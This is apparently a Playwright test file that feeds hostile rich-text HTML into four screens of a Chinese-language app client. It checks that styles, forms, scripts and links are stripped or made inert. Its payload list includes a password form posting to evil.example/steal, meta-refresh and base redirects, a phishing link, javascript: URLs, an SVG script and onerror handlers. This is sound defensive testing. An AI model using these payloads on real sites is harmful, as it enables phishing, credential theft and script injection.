// Hostile rich text from the server, through every screen that shows rich text: its text shows, it stays
// inside its box, it leaves no form control in the page, a tapped link never replaces the client's page,
// and the screen beneath looks the same after back.
import type { Locator, Page } from '@playwright/test';
import type { Standin } from '../../standin/app';
import { expect, signedIn, test, topWindow } from './fixtures';

interface Screen {
  name: string;
  detail: string;
  /** Signs in, opens the list and answers the list window and its rows. */
  list(page: Page): Promise<{ list: Locator; rows: Locator }>;
  /** Opens the detail from the list. */
  open(list: Locator): Promise<void>;
  setContent(standin: Standin, html: string): void;
}

const tab = (page: Page, label: string) => topWindow(page, 'index').locator(`.tabbar [data-tab="${label}"]`).click();

const SCREENS: Screen[] = [
  {
    name: 'notice',
    detail: 'noticeInfo',
    async list(page) {
      await signedIn(page, '13800000009');
      await topWindow(page, 'main').locator('[data-module="公告"]').click();
      const list = topWindow(page, 'notice');
      return { list, rows: list.locator('.notice__card') };
    },
    open: (list) => list.locator('.notice__card').filter({ hasText: '托瓦伦新品机油上市' }).click(),
    setContent: (s, html) => void (s.state.services.notices.find((n) => n.title === '托瓦伦新品机油上市')!.content = html),
  },
  {
    name: 'learning article',
    detail: 'subLearnDetail',
    async list(page) {
      await signedIn(page, '13800000009');
      await topWindow(page, 'main').locator('[data-module="学习"]').click();
      const list = topWindow(page, 'subLearn');
      await list.locator('[data-tab="产品知识"]').click();
      await expect(list.locator('[data-test=article]')).toHaveCount(4);
      return { list, rows: list.locator('[data-test=article]') };
    },
    open: (list) => list.locator('[data-test=article]').first().click(),
    setContent: (s, html) => void (s.state.services.articles.find((a) => a.learnPk === 'lp1')!.content = html),
  },
  {
    name: 'system notice',
    detail: 'systemDetail',
    async list(page) {
      await signedIn(page, '13800000009');
      await tab(page, '我的');
      await topWindow(page, 'mine').locator('[data-entry="消息提醒"]').click();
      await topWindow(page, 'messageRemind').locator('[data-row="系统通知"]').click();
      const list = topWindow(page, 'systemNotice');
      return { list, rows: list.locator('[data-test=system-notice]') };
    },
    open: (list) => list.locator('[data-test=system-notice]').filter({ hasText: '您有一张接车单超过预计交车时间' }).click(),
    setContent: (s, html) => void (s.state.services.systemMessages.find((m) => m.pk === 'sm1')!.content = html),
  },
  {
    name: 'goods description',
    detail: 'pointsGoodsDetail',
    async list(page) {
      await signedIn(page, '13800000009');
      await tab(page, '积分');
      const list = topWindow(page, 'pointsGoodsList');
      return { list, rows: list.locator('[data-test=goods]') };
    },
    open: (list) => list.locator('[data-test=goods]').filter({ hasText: '托瓦伦全合成机油 4L' }).click(),
    setContent: (s, html) => void (s.state.points.goods.find((g) => g.goodId === 'g2')!.content = html),
  },
];

interface Payload {
  name: string;
  html: string;
  /** Texts of links whose tap does nothing. */
  inert?: string[];
  /** The text of a link whose tap opens a page outside the client, and that page's address. */
  opens?: [string, string];
}

const PAYLOADS: Payload[] = [
  {
    name: 'style elements',
    html:
      '<style>* { color: red !important; } .app-header { display: none !important; } body { transform: rotate(3deg); }</style>' +
      '<p>正文内容<style>section.app-window { opacity: 0.2 !important; font-size: 40px !important; }</style></p>' +
      '<table><tr><td>表格<style>html { filter: invert(1); }</style></td></tr></table>',
  },
  {
    name: 'document tags',
    html:
      '<link rel="stylesheet" href="https://evil.example/all.css"><meta http-equiv="refresh" content="0;url=https://evil.example/">' +
      '<base href="https://evil.example/" target="_top"><p>正文内容</p>',
  },
  {
    name: 'a password form to another host',
    html:
      '<form action="https://evil.example/steal" method="post" target="_top"><p>正文内容</p>' +
      '<input type="password" name="pw" autofocus><input type="hidden" name="k" value="1"><select><option>一</option></select>' +
      '<textarea>二</textarea><button type="submit">登录</button></form>',
  },
  {
    name: 'boxes over everything',
    html:
      '<div style="POSITION: FIXED; inset: 0; z-index: 2147483647; background: rgba(255,0,0,.6)">正文内容</div>' +
      '<div style="position:absolute;top:-200px;left:0;width:100vw;height:200vh;z-index:9999;background:#00f">盖</div>' +
      '<div style="position:sticky;top:0;z-index:10">粘</div>' +
      '<div style="margin-top:-800px;height:900px;background:#0f0">上移</div>' +
      '<dialog open>对话</dialog>' +
      '<table style="width:3000px"><tr><td>宽表</td></tr></table><img src="data:image/png;base64,iVBORw0KGgo=" style="width:4000px">',
  },
  {
    name: 'links',
    html:
      '<p><a href="https://evil.example/phish" target="_top">正文内容</a></p>' +
      '<p><a href="/?x=1#top" target="_self">站内</a> <a href="javascript:location.assign(\'https://evil.example/\')">脚本</a></p>',
    inert: ['站内', '脚本'],
    opens: ['正文内容', 'https://evil.example/phish'],
  },
  {
    name: 'svg and picture addresses',
    html:
      '<svg width="400" height="400"><style>* { display: none; }</style><script>window.__hacked = 1</script></svg>' +
      '<img src="javascript:window.__hacked = 1"><img src="data:text/html,&lt;script&gt;parent.__hacked=1&lt;/script&gt;">' +
      '<img src="/media/slide1.svg" onerror="window.__hacked = 1"><p>正文内容</p>',
  },
];

/** The computed styles of the list window, its header and its titles (not their read marks), and the page's. */
function looks(list: Locator) {
  return list.evaluate((win) => {
    const parts = [document.documentElement, document.body, win, ...win.querySelectorAll('.app-header, .app-header *, .screen__body, [data-test=title]')];
    // Not sizes nor the window's stacking: a read mark going and the host raising the list change those.
    const props = ['display', 'visibility', 'opacity', 'position', 'top', 'left', 'transform', 'filter', 'color', 'background-color', 'font-size', 'font-family', 'line-height', 'margin', 'padding'];
    return parts.map((el) => {
      const s = getComputedStyle(el);
      return `${el.tagName}.${el.className}: ${props.map((p) => s.getPropertyValue(p)).join('|')}`;
    });
  });
}

/** Waits until no window moves. */
async function still(page: Page): Promise<void> {
  await expect
    .poll(() => page.evaluate(() => document.getAnimations().filter((a) => (a.effect as KeyframeEffect | null)?.target?.matches('.app-window')).length))
    .toBe(0);
}

async function tapsBack(page: Page, win: Locator): Promise<void> {
  const arrow = win.locator('.app-header__back');
  await expect(arrow).toBeVisible();
  const hit = await arrow.evaluate((el) => {
    const r = el.getBoundingClientRect();
    const top = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return top !== null && el.contains(top);
  });
  expect(hit, 'the back arrow is the element under its own centre').toBe(true);
}

for (const screen of SCREENS) {
  test.describe(screen.name, () => {
    for (const payload of PAYLOADS) {
      test(`with ${payload.name}`, async ({ page, context, standin }) => {
        await context.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>evil</title>' }));
        screen.setContent(standin, payload.html);
        const { list, rows } = await screen.list(page);
        await expect(rows.first()).toBeVisible();
        await still(page);
        const address = page.url();
        const base = await page.evaluate(() => document.baseURI);
        const before = await looks(list);

        await screen.open(list);
        const detail = topWindow(page, screen.detail);
        const box = detail.locator('.rich-text');
        await expect(box).toContainText('正文内容');
        await still(page);
        await expect(detail.locator('.app-header__title')).toBeVisible();
        await tapsBack(page, detail);
        await expect(page.locator('.rich-text').locator('form, input, button, select, textarea, option, style, link, meta, base, svg, script')).toHaveCount(0);
        await expect(page.locator('input[name=pw], input[name=k]')).toHaveCount(0);
        expect(await page.evaluate(() => document.baseURI)).toBe(base);
        // The content stays inside its box: the page is never widened, nothing of it paints over the header.
        const sizes = await box.evaluate((el) => ({ box: el.getBoundingClientRect().right, page: document.documentElement.scrollWidth, view: innerWidth }));
        expect(sizes.box).toBeLessThanOrEqual(sizes.view);
        expect(sizes.page).toBeLessThanOrEqual(sizes.view);

        for (const text of payload.inert ?? []) {
          await box.getByText(text, { exact: true }).click();
          expect(page.url()).toBe(address);
          await expect(box).toContainText('正文内容');
        }
        if (payload.opens) {
          // Tapped last: a page opened by an earlier tap would have come before this one.
          const [text, outside] = payload.opens;
          const popup = context.waitForEvent('page');
          await box.getByText(text, { exact: true }).click();
          const opened = await popup;
          await opened.waitForURL(outside);
          expect(context.pages().slice(1)).toEqual([opened]);
          await opened.close();
          expect(page.url()).toBe(address);
          await expect(box).toContainText('正文内容');
        }
        expect(await page.evaluate(() => (window as unknown as { __hacked?: unknown }).__hacked)).toBeUndefined();

        await detail.locator('.app-header__back').click();
        await expect(list).toBeVisible();
        await expect.poll(() => looks(list)).toEqual(before);
        expect(page.url()).toBe(address);
      });
    }
  });
}
